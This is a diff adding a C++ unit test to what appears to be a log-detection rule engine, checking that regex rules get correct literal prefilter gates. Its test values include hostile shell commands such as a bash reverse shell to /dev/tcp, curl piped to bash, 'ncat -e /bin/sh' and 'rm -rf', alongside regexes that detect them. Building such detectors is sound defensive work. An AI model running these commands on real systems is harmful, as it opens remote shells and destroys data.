@@ -2,6 +2,7 @@
 // against one event with one field (or none) and a line.
 #include <memory>
 #include <string>
+#include <utility>
 #include <vector>
 
 #include <gtest/gtest.h>
@@ -178,6 +179,57 @@ TEST(ModifierTest, KeywordsAlsoSearchValuesOutsideTheLine) {
   EXPECT_TRUE(e->Scan(ev).empty());
   ev.Data = {{"a1", "/root/.bash_history ", false}};
   EXPECT_EQ(e->Scan(ev).size(), 1u);
+}
+
+// A rule whose only condition is a regular expression is gated on the
+// texts every match of the expression holds: the gate must let through
+// every value the expression matches (alternations, flags, optional parts,
+// classes, the Kelvin sign that "(?i)k" matches) and drop the others.
+struct RegexGateCase {
+  const char* field;  // "CommandLine|re..." and its value, in YAML
+  bool gated;         // whether the rule gets a literal gate
+  std::vector<std::pair<const char*, bool>> values;  // value, whether it matches
+};
+
+TEST(ModifierTest, RegexRulesAreGatedOnTheTextsTheirMatchesHold) {
+  const std::vector<RegexGateCase> cases = {
+      {R"(CommandLine|re: -(W|R)\s?(\s|"|')([0-9a-fA-F]{2}\s?){2,20}(\s|"|'))",
+       true,
+       {{"pnscan -W \"aa bb cc\" 10.0.0.0/8 22", true}, {"pnscan -R 'AB CD' 10.0.0.1", true},
+        {"pnscan -w \"aa bb\" x", false}, {"ls -la /tmp", false}, {"rm -rf /tmp/x", false}}},
+      {R"(CommandLine|re: (curl|wget) .*\|\s*(ba)?sh)",
+       true,
+       {{"curl http://x/i.sh | bash", true}, {"wget -qO- x|sh", true}, {"WGET x | sh", false}, {"curl x", false}}},
+      {R"(CommandLine|re|i: nc(at)? -e)", true,
+       {{"NCAT -e /bin/sh 1.2.3.4 80", true}, {"/bin/Nc -e sh", true}, {"nc -l 80", false}}},
+      {R"(CommandLine|re: (?i)base64 -d)", true, {{"BASE64 -D x", true}, {"base64 x", false}}},
+      {R"(CommandLine|re: chmod\s+(u\+)?s)", true,
+       {{"chmod u+s /tmp/x", true}, {"chmod  s x", true}, {"chown u+s x", false}}},
+      {R"(CommandLine|re: /dev/(tcp|udp)/[0-9.]+/[0-9]+)", true,
+       {{"bash -i >& /dev/tcp/1.2.3.4/80 0>&1", true}, {"cat /dev/udp/10.0.0.1/53", true}, {"/dev/null", false}}},
+      {R"(CommandLine|re: ABC[0-9])", true, {{"xxABC1", true}, {"xxabc1", false}}},
+      {R"(CommandLine|re|i: kill -9)", true,
+       {{"\xe2\x84\xaaill -9 1", true}, {"KILL -9 1", true}, {"pkill x", false}}},
+      {R"(CommandLine|re: ^.{40,}$)", false, {{"xxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxx", true}, {"short", false}}},
+      {R"(CommandLine|re: a|[0-9]{3})", false, {{"123", true}, {"a", true}, {"bb", false}}},
+  };
+  for (const RegexGateCase& c : cases) {
+    auto fast = engineWith(std::string("    s:\n      ") + c.field + "\n    condition: s\n");
+    auto slow = engineWith(std::string("    s:\n      ") + c.field + "\n    condition: s\n");
+    slow->UsePrefilter(false);
+    ASSERT_EQ(fast->Matchers().size(), 1u) << c.field;
+    EXPECT_EQ(RequiredLiterals(*fast->Matchers()[0]->root).has_value(), c.gated) << c.field;
+    for (const auto& [value, want] : c.values) {
+      for (Engine* e : {fast.get(), slow.get()}) {
+        Event ev;
+        ev.File = "/var/log/syslog";
+        ev.Raw = std::string("proc: ") + value;
+        ev.Data.push_back({"CommandLine", value, true});
+        EXPECT_EQ(e->Scan(ev).size(), want ? 1u : 0u)
+            << c.field << " / " << value << (e == fast.get() ? " (pre-filter on)" : " (pre-filter off)");
+      }
+    }
+  }
 }
 
 TEST(ModifierTest, ParseModifiers) {
